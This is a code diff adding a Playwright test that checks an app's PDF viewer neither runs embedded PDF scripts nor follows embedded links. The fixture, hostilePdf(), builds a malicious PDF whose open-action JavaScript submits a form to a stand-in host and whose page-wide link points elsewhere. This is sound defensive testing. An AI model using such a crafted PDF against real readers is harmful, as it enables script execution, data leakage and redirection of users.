@@ -38,6 +38,34 @@ function keptDocumentEntries(page: Page): Promise<number> {
   )
 }
 
+/**
+ * A one-page PDF that tries to run a script when it opens and carries a link
+ * over its whole page to another host, with a correct cross-reference table.
+ */
+function hostilePdf(): Buffer {
+  const content = 'BT /F1 24 Tf 72 720 Td (Tap anywhere) Tj ET'
+  const objects = [
+    '<< /Type /Catalog /Pages 2 0 R /OpenAction 6 0 R /Names << /JavaScript << /Names [(run) 6 0 R] >> >> >>',
+    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
+    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Resources << /Font << /F1 4 0 R >> >> /Contents 5 0 R /Annots [7 0 R] /AA << /O 6 0 R >> >>',
+    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
+    `<< /Length ${content.length} >>\nstream\n${content}\nendstream`,
+    "<< /S /JavaScript /JS (app.alert('pdf script'); this.submitForm('http://elsewhere.test/form');) >>",
+    '<< /Type /Annot /Subtype /Link /Rect [0 0 595 842] /Border [0 0 0] /A << /S /URI /URI (http://elsewhere.test/away) >> >>',
+  ]
+  let body = '%PDF-1.4\n'
+  const offsets: number[] = []
+  objects.forEach((object, index) => {
+    offsets.push(body.length)
+    body += `${index + 1} 0 obj\n${object}\nendobj\n`
+  })
+  const xrefAt = body.length
+  body += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`
+  for (const offset of offsets) body += `${String(offset).padStart(10, '0')} 00000 n \n`
+  body += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xrefAt}\n%%EOF\n`
+  return Buffer.from(body, 'latin1')
+}
+
 /** From the details screen back to the main tab, through the search it was opened from. */
 async function backToHome(page: Page): Promise<void> {
   await details(page).getByRole('button', { name: 'Back' }).click()
@@ -119,6 +147,47 @@ test.describe('Opening a document', () => {
     await viewer(page).getByRole('alert').getByRole('button', { name: 'Back' }).click()
     await expect(details(page)).toBeVisible()
     await expect(details(page).getByTestId('document-state')).toHaveCount(0)
+  })
+
+  test("a PDF's script never runs and its link never navigates the app, under the app's policy", async ({
+    page,
+    openSignedIn,
+  }) => {
+    await page.addInitScript(() => {
+      const seen: string[] = []
+      ;(window as unknown as { violations: string[] }).violations = seen
+      document.addEventListener('securitypolicyviolation', (event) => seen.push(event.violatedDirective))
+      window.alert = () => seen.push('alert')
+    })
+    const dialogs: string[] = []
+    page.on('dialog', (dialog) => {
+      dialogs.push(dialog.message())
+      void dialog.dismiss()
+    })
+    const popups: string[] = []
+    page.context().on('page', (opened) => popups.push(opened.url()))
+    const elsewhere: string[] = []
+    await page.context().route('http://elsewhere.test/**', (route) => {
+      elsewhere.push(route.request().url())
+      return route.abort()
+    })
+    await openSignedIn(canada)
+    await page.route('**/halo-pendant-spec.pdf', (route) =>
+      route.fulfill({ status: 200, contentType: 'application/pdf', body: hostilePdf() }),
+    )
+    await openThroughSearch(page, 'Halo Pendant')
+    const before = page.url()
+    await details(page).getByRole('button', { name: 'Open SPECIFICATION' }).click()
+    const first = viewer(page).getByRole('img', { name: 'Page 1', exact: true })
+    await expect(first).toHaveAttribute('data-drawn', 'true')
+    // The link covers the whole page: a tap anywhere on it.
+    await first.click()
+    await first.click({ position: { x: 20, y: 20 } })
+    await page.waitForTimeout(500)
+    expect(page.url()).toBe(before)
+    await expect(viewer(page)).toBeVisible()
+    expect({ dialogs, popups, elsewhere }).toEqual({ dialogs: [], popups: [], elsewhere: [] })
+    expect(await page.evaluate(() => (window as unknown as { violations: string[] }).violations)).toEqual([])
   })
 
   test('a guest has no open button', async ({ page, openApp }) => {
